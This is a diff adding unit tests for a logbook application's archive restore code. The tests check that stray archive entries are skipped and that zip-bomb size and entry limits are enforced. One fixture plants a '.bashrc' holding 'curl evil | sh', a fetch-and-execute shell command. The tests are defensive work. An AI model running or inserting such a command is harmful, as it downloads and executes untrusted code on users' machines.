@@ -1,8 +1,8 @@
 #include "exportfixture.h"
 #include "main/logbook/databaseprep.h"
 #include "main/logbook/export/backup/backupcommands.h"
-#include "main/logbook/export/backup/cdburner.h"
 #include "main/logbook/export/backup/backupfolderdialog.h"
+#include "main/logbook/export/backup/cdburner.h"
 #include "main/logbook/export/backup/logrestore.h"
 #include "main/logbook/export/backup/spotbackup.h"
 
@@ -134,6 +134,51 @@ TEST_F(Restore, BadArchivesLeaveNoPendingFile)
         EXPECT_FALSE(QFile::exists(f.dir.filePath("backup/../evil"))) << c.what;
     }
     EXPECT_TRUE(IsLogbookFile(f.logbook));
+}
+
+TEST_F(Restore, OnlyTheLogbookAndItsSupportDatabasesAreUnpacked)
+{
+    const QString archive = f.dir.filePath("Logbook.zip");
+    MakeZip(archive, {{"Logbook.db", goodLogbook()},
+                      {"Antennas.db", "antennas"},
+                      {".bashrc", "curl evil | sh"},
+                      {"sub/SpotList.db", "x"},
+                      {"notes.txt", "x"}});
+    const RestoreResult r = ExtractLogbookArchive(archive, f.dir.path(), f.logbook);
+    ASSERT_TRUE(r.ok) << r.message.toStdString();
+    EXPECT_EQ(r.supportFiles, QStringList{f.dir.filePath("backup/Antennas.db")});
+    EXPECT_EQ(r.skipped, (QStringList{".bashrc", "sub/SpotList.db", "notes.txt"}));
+    EXPECT_EQ(QDir(f.dir.filePath("backup"))
+                  .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
+              (QStringList{"Antennas.db", "Logbook.db", "logbook.old"}));
+}
+
+TEST_F(Restore, EntriesAndSizesAreCheckedBeforeAnythingIsUnpacked)
+{
+    const QString archive = f.dir.filePath("Logbook.zip");
+    QDir().mkpath(f.dir.filePath("backup"));
+    ExportFolder::write(f.dir.filePath("backup/logbook.old"), "the last restore");
+    RestoreLimits small;
+    small.entries = 3;
+    small.totalBytes = 1 << 20;
+    // A few kilobytes that unpack to four megabytes.
+    MakeZip(archive, {{"Logbook.db", goodLogbook()}, {"SpotList.db", QByteArray(4 << 20, '\0')}});
+    ASSERT_LT(QFileInfo(archive).size(), 100000);
+    RestoreResult r = ExtractLogbookArchive(archive, f.dir.path(), f.logbook, small);
+    EXPECT_FALSE(r.ok);
+    EXPECT_TRUE(r.message.contains("more than 1 MB")) << r.message.toStdString();
+
+    MakeZip(archive,
+            {{"Logbook.db", goodLogbook()}, {"a.txt", "x"}, {"b.txt", "x"}, {"c.txt", "x"}});
+    r = ExtractLogbookArchive(archive, f.dir.path(), f.logbook, small);
+    EXPECT_FALSE(r.ok);
+    EXPECT_TRUE(r.message.contains("4 entries")) << r.message.toStdString();
+
+    EXPECT_FALSE(QFile::exists(pending()));
+    EXPECT_EQ(ExportFolder::read(f.dir.filePath("backup/logbook.old")), "the last restore");
+    EXPECT_EQ(QDir(f.dir.filePath("backup"))
+                  .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
+              QStringList{"logbook.old"});
 }
 
 TEST_F(Restore, TheOperationAsksAndEndsWithTheRestartMessage)
